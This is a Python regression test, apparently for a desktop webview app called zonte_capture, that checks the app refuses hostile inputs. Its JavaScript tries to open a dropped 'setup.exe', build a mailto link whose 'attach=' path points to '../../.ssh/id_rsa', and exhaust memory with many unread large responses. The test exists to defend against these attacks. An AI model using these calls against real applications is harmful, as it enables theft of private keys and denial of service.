#!/usr/bin/env python3
"""Hostile files in the meetings folder and hostile page calls cost the real zonte_capture nothing.

Run by CTest inside xvfb-run. A meeting folder holds FIFOs under a transcript's and a picture's
names (as a copied or synced folder might): every read answers at once that it is not a regular
file. The page then tries what an injected script could: open a file it wrote through the
desktop's opener, hand the mail program an "attach=" field, pile up 24 unread 60 MiB bodies.
Each is refused with a clear text while what the pages really do (close a file handle) works, the
program's peak memory stays far below what the bodies would take, and the program quits cleanly.
"""
import http.server
import os
import sys
import threading

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from window_test import (Driver, arguments, check, check_no_faults, end_session, program_env,  # noqa: E402
                         run_window_test, wait_for_code, wait_page, wrapper)

BODY_BYTES = 60 << 20
BODIES = 24
# What a page may hold in unread bodies and open files together.
PAGE_CAP = 256 << 20


class BodyServer:
    """Answers every GET with the same large body."""

    def __init__(self):
        body = b"x" * BODY_BYTES

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                try:
                    self.send_response(200)
                    self.send_header("Content-Length", str(len(body)))
                    self.end_headers()
                    self.wfile.write(body)
                except OSError:
                    pass  # the program stopped reading: the body was refused

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.server.daemon_threads = True
        self.port = self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def stop(self):
        self.server.shutdown()


def program_pid(program, home):
    """The pid of `program` running with `home` as its HOME."""
    real = os.path.realpath(program)
    for name in os.listdir("/proc"):
        if not name.isdigit():
            continue
        try:
            if os.readlink(f"/proc/{name}/exe") != real:
                continue
            with open(f"/proc/{name}/environ", "rb") as f:
                if b"HOME=" + home.encode() + b"\0" in f.read():
                    return int(name)
        except OSError:
            continue
    return None


def peak_memory(pid):
    """The process's peak resident memory in bytes."""
    with open(f"/proc/{pid}/status") as f:
        for line in f:
            if line.startswith("VmHWM:"):
                return int(line.split()[1]) * 1024
    return 0


# Each call answers or, after 20 s, says that it did not: a read stuck on a FIFO shows as that.
FIFO_READS = r"""
const z = window.__ZONTE__;
const answer = (p) => Promise.race([p.then(() => "read", (e) => String(e)),
                                    new Promise((r) => setTimeout(() => r("no answer in 20 s"), 20000))]);
const doc = {baseDir: "document"};
return {
  transcript: await answer(z.invoke("plugin:fs|read_text_file", {path: "Zonte/events/m1/transcript.txt", options: doc})),
  lines: await answer(z.invoke("plugin:fs|read_text_file_lines", {path: "Zonte/events/m1/transcript.txt", options: doc})),
  picture: await answer(z.invoke("plugin:fs|read_file", {path: "Zonte/events/m1/photo_01.jpg", options: doc})),
};
"""

PAGE_CALLS = r"""
const [events] = arguments;
const z = window.__ZONTE__;
const outcome = (p) => p.then(() => "ok", (e) => String(e));
const headers = {path: encodeURIComponent("Zonte/events/m1/setup.exe"), options: JSON.stringify({baseDir: "document"})};
const out = {};
out.written = await outcome(z.invokeRaw("plugin:fs|write_file", new TextEncoder().encode("MZ"), headers));
out.openFile = await outcome(z.invoke("plugin:opener|open_path", {path: events + "/m1/setup.exe"}));
out.mail = await outcome(z.invoke("plugin:opener|open_url",
    {url: "mailto:x@example.com?subject=hi&attach=" + events + "/../../.ssh/id_rsa"}));
const rid = await z.invoke("plugin:fs|open", {path: "Zonte/events/m1/notes.txt",
                                              options: {baseDir: "document", append: true, create: true}});
out.close = await outcome(z.invoke("plugin:fs|close", {rid}));
out.closedAgain = await outcome(z.invoke("plugin:fs|close", {rid}));
return out;
"""

UNREAD_BODIES = r"""
const [url, n] = arguments;
const z = window.__ZONTE__;
const out = [];
for (let i = 0; i < n; i++) {
  out.push(await z.invoke("plugin:http|fetch", {request: {url: url + "?" + i, method: "GET"}})
    .then((head) => "held " + head.rid, (e) => String(e)));
}
return out;
"""


def main(test):
    a = arguments("--program", "--webdriver")
    home = test.home
    env = program_env(home)
    events = os.path.join(home, "Documents", "Zonte", "events")
    os.makedirs(os.path.join(events, "m1"))
    os.mkfifo(os.path.join(events, "m1", "transcript.txt"))
    os.mkfifo(os.path.join(events, "m1", "photo_01.jpg"))
    server = test.keep(BodyServer())
    driver = test.keep(Driver(a.webdriver, env))
    program = wrapper(home, a.program, "program")
    s = driver.session(program)
    wait_page(driver, s)

    # 1. FIFOs under a meeting's file names.
    r = driver.run(s, FIFO_READS)
    print(f"FIFO reads: {r}", flush=True)
    for what in ("transcript", "lines", "picture"):
        check(r.get(what) == "failed to open file: not a regular file", f"a FIFO {what} read is refused at once ({r.get(what)})")

    # 2. What an injected page script would try, and what the pages do.
    r = driver.run(s, PAGE_CALLS, events)
    print(f"page calls: {r}", flush=True)
    check(r.get("written") == "ok", f"the page writes a file in the meeting folder ({r.get('written')})")
    check(r.get("openFile") == f"only folders can be opened: {events}/m1/setup.exe",
          f"a file is not handed to the desktop's opener ({r.get('openFile')})")
    check(str(r.get("mail", "")).startswith("url not allowed: mailto:"), f"a mail link with attach= is refused ({r.get('mail')})")
    check(r.get("close") == "ok", f"the page closes its file handle ({r.get('close')})")
    check(r.get("closedAgain") == "unknown file handle", f"...which is gone after ({r.get('closedAgain')})")

    # 3. Unread bodies past the page's cap.
    pid = program_pid(a.program, home)
    check(pid is not None, "the program's process is found")
    before = peak_memory(pid) if pid else 0
    held = driver.run(s, UNREAD_BODIES, f"http://127.0.0.1:{server.port}/body", BODIES)
    after = peak_memory(pid) if pid else 0
    kept = [h for h in held if h.startswith("held ")]
    refused = [h for h in held if not h.startswith("held ")]
    print(f"{len(kept)} bodies held, {len(refused)} refused; peak memory {before >> 20} MiB -> {after >> 20} MiB",
          flush=True)
    check(len(kept) == PAGE_CAP // BODY_BYTES, f"{PAGE_CAP // BODY_BYTES} unread bodies fit under the cap ({len(kept)})")
    check(set(refused) == {"the page holds more than 256 MiB in unread bodies and open files: read or close some first"},
          f"the others are refused with a clear text ({sorted(set(refused))})")
    # The program itself (WebKit's UI side, allocator arenas) moves its peak by about 150 MiB from run to
    # run; without the cap the 24 bodies alone would take 1,440 MiB.
    check(after - before < PAGE_CAP + (256 << 20),
          f"peak memory grew by less than the cap and a margin ({(after - before) >> 20} MiB)")

    # 4. A clean quit.
    try:
        driver.request("DELETE", f"/session/{s}/window", timeout=15)
    except (RuntimeError, OSError):
        pass  # the program may be gone before the driver answers
    code = wait_for_code(program, 60)
    check(code == 0, f"the program exits 0 (got {code})")
    with open(program + ".err", errors="replace") as f:
        err = f.read()
    check("did not end in time" not in err, "no blocking work was left behind at the quit")
    check_no_faults(program, "hostile files and calls")
    end_session(driver, s)


if __name__ == "__main__":
    sys.exit(run_window_test(main, "zonte-hostile-"))
